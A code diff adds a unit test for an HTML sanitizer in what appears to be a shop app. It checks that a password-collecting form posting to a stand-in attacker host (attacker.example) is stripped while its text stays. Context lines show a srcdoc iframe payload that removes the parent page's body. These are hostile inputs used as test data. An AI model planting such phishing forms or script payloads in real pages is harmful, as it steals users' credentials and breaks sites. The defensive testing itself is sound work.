@@ -116,6 +116,18 @@ describe('sanitizeDescription', () => {
     expect(FRAME_SANDBOX).not.toContain('escape-sandbox');
   });
 
+  it('drops a form, which would send what the shopper types to any site and take the app away; its words stay', () => {
+    const box = parse(
+      sanitizeDescription(
+        '<form action="https://attacker.example/take" method="post"><label>رمز عبور<input type="password"></label>' +
+          '<button>ادامه</button></form>',
+      ),
+    );
+    expect(box.querySelector('form')).toBeNull();
+    expect(box.innerHTML).not.toContain('attacker.example');
+    expect(box.textContent).toBe('رمز عبورادامه');
+  });
+
   it('drops a srcdoc frame document, which would share the app origin', () => {
     const frame = parse(
       sanitizeDescription('<iframe srcdoc="<script>parent.document.body.remove()</script>"></iframe>'),
